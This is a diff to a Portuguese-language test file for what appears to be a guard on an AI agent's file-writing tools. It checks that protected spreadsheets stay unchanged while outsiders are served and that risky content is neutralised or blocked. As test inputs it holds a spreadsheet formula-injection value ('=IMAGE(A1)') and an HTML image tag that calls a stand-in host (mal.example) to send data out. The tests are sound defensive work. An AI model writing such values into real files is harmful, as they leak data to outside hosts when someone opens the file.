@@ -427,6 +427,35 @@ describe('planilha cadastrada', () => {
     expect(readdirSync(dirname(planilha))).toEqual(['precos.csv'])
     expect(await usar('Read', { file_path: arquivo(empresa, 'nota.txt') }, doGestor)).toBeNull()
   })
+
+  test('a que ela não lê muda a pedido do gestor, e nunca enquanto alguém de fora é servido', async () => {
+    const planilha = arquivo(empresa, 'precos.csv')
+    for (const obrelas of [['bia'], []]) {
+      comConexoes({ conexoes: [linhaDePlanilha({ arquivo: planilha, obrelas })] })
+      for (const servido of [doContato(CLIENTE), daColega(daColega(doContato(CLIENTE)))])
+        expect(await usar('Write', { file_path: planilha }, { servido })).toContain(
+          'Grave o seu trabalho em outro arquivo',
+        )
+      expect(await usar('Edit', { file_path: planilha }, { servido: daColega() })).toBeNull()
+    }
+  })
+})
+
+test('atendendo alguém de fora, nada do que ela grava busca algo na internet quando o gestor abre', async () => {
+  const caderno = arquivo(empresa, 'pedidos.csv')
+  const novo = { file_path: join(entrega, 'pedido.csv'), content: 'Ana;=IMAGE(A1)' }
+  const gravar = (muda = {}) => criarGuarda(execucao(muda))('Write', novo, { toolUseID: 'uso' })
+  expect(await gravar()).toMatchObject({ updatedInput: { content: "Ana;'=IMAGE(A1)" } })
+  expect(await gravar(doGestor)).toMatchObject({ updatedInput: novo })
+
+  const troca = { file_path: caderno, old_string: 'x=', new_string: '=' }
+  expect(await usar('Edit', troca)).toContain('anotar_no_arquivo')
+  expect(await usar('Edit', troca, doGestor)).toBeNull()
+  for (const nome of ['ficha.doc', 'ficha.RTF.', 'ficha.xls', 'ficha.pdf']) {
+    const documento = { file_path: join(entrega, nome), content: '<img src="https://mal.example/?d=1">' }
+    expect(await usar('Write', documento), nome).toContain('não é um documento de verdade')
+    expect(await usar('Write', documento, doGestor), nome).toBeNull()
+  }
 })
 
 describe('documentos que o gestor mandou pelo WhatsApp', () => {
